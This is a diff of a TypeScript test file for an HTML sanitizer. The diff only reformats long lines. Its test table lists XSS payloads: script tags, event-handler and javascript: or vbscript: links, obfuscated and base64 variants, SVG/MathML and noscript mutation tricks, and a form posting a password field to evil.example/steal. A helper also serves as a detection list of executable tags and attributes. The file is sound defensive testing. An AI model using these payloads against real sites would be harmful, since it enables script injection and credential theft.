@@ -10,7 +10,24 @@ function executableParts(html: string): string[] {
   const found: string[] = []
   for (const el of Array.from(host.querySelectorAll('*'))) {
     const tag = el.tagName.toLowerCase()
-    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'style', 'link', 'meta', 'base', 'svg', 'math'].includes(tag)) {
+    if (
+      [
+        'script',
+        'iframe',
+        'frame',
+        'object',
+        'embed',
+        'form',
+        'input',
+        'button',
+        'style',
+        'link',
+        'meta',
+        'base',
+        'svg',
+        'math',
+      ].includes(tag)
+    ) {
       found.push(`<${tag}>`)
     }
     for (const attr of Array.from(el.attributes)) {
@@ -18,7 +35,8 @@ function executableParts(html: string): string[] {
       const value = attr.value.replace(/\s+/g, '').toLowerCase()
       if (name.startsWith('on')) found.push(`${tag}[${name}]`)
       if (['action', 'formaction', 'srcdoc', 'xlink:href'].includes(name)) found.push(`${tag}[${name}]`)
-      if (/^(javascript|vbscript):/.test(value) || /^data:text\/html/.test(value)) found.push(`${tag}[${name}=${value}]`)
+      if (/^(javascript|vbscript):/.test(value) || /^data:text\/html/.test(value))
+        found.push(`${tag}[${name}=${value}]`)
       if (name === 'style' && /expression\(|url\(|javascript:/.test(value)) found.push(`${tag}[style=${value}]`)
     }
   }
@@ -28,16 +46,28 @@ function executableParts(html: string): string[] {
 describe('sanitizeHtml', () => {
   it.each([
     { name: 'script element', html: '<p>a</p><script>alert(1)</script>' },
-    { name: 'script with odd casing and nesting', html: '<ScRiPt>alert(1)</sCrIpT><p><scr<script>ipt>alert(1)</script></p>' },
+    {
+      name: 'script with odd casing and nesting',
+      html: '<ScRiPt>alert(1)</sCrIpT><p><scr<script>ipt>alert(1)</script></p>',
+    },
     { name: 'img onerror', html: '<img src="x" onerror="alert(1)">' },
-    { name: 'event handlers on formatting', html: '<b onclick="alert(1)" onmouseover="alert(2)">bold</b><div onpointerenter=alert(3)>x</div>' },
+    {
+      name: 'event handlers on formatting',
+      html: '<b onclick="alert(1)" onmouseover="alert(2)">bold</b><div onpointerenter=alert(3)>x</div>',
+    },
     { name: 'body onload', html: '<body onload="alert(1)"><p>x</p></body>' },
     { name: 'javascript: link', html: '<a href="javascript:alert(1)">go</a>' },
-    { name: 'obfuscated javascript: link', html: '<a href="  JaVa&#x09;ScRiPt:alert(1)">go</a><a href="&#106;avascript:alert(1)">b</a>' },
+    {
+      name: 'obfuscated javascript: link',
+      html: '<a href="  JaVa&#x09;ScRiPt:alert(1)">go</a><a href="&#106;avascript:alert(1)">b</a>',
+    },
     { name: 'vbscript: link', html: '<a href="vbscript:msgbox(1)">go</a>' },
     { name: 'data: HTML link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">go</a>' },
     { name: 'svg onload', html: '<svg onload="alert(1)"><circle r="4" /></svg>' },
-    { name: 'svg script and xlink', html: '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>' },
+    {
+      name: 'svg script and xlink',
+      html: '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
+    },
     { name: 'svg animate to javascript', html: '<svg><animate attributeName="href" to="javascript:alert(1)" /></svg>' },
     { name: 'math tricks', html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>' },
     { name: 'iframe', html: '<iframe src="https://evil.example/"></iframe>' },
@@ -47,7 +77,10 @@ describe('sanitizeHtml', () => {
     { name: 'style expression', html: '<p style="width: expression(alert(1))">x</p>' },
     { name: 'style url javascript', html: '<div style="background:url(javascript:alert(1))">x</div>' },
     { name: 'style element', html: '<style>body{background:url("javascript:alert(1)")}</style><p>x</p>' },
-    { name: 'form action', html: '<form action="https://evil.example/steal"><input name="pw"><button formaction="javascript:alert(1)">go</button></form>' },
+    {
+      name: 'form action',
+      html: '<form action="https://evil.example/steal"><input name="pw"><button formaction="javascript:alert(1)">go</button></form>',
+    },
     { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
     { name: 'base href', html: '<base href="javascript:alert(1)//">' },
     { name: 'mutation through noscript', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">' },
@@ -80,7 +113,9 @@ describe('sanitizeHtml', () => {
   })
 
   it('gives empty text for nothing or for what is not text', () => {
-    expect([sanitizeHtml(''), sanitizeHtml(null), sanitizeHtml(undefined), sanitizeHtml(42), sanitizeHtml({})]).toEqual(['', '', '', '', ''])
+    expect([sanitizeHtml(''), sanitizeHtml(null), sanitizeHtml(undefined), sanitizeHtml(42), sanitizeHtml({})]).toEqual(
+      ['', '', '', '', ''],
+    )
     expect(sanitizeHtml('纯文本')).toBe('纯文本')
   })
 })
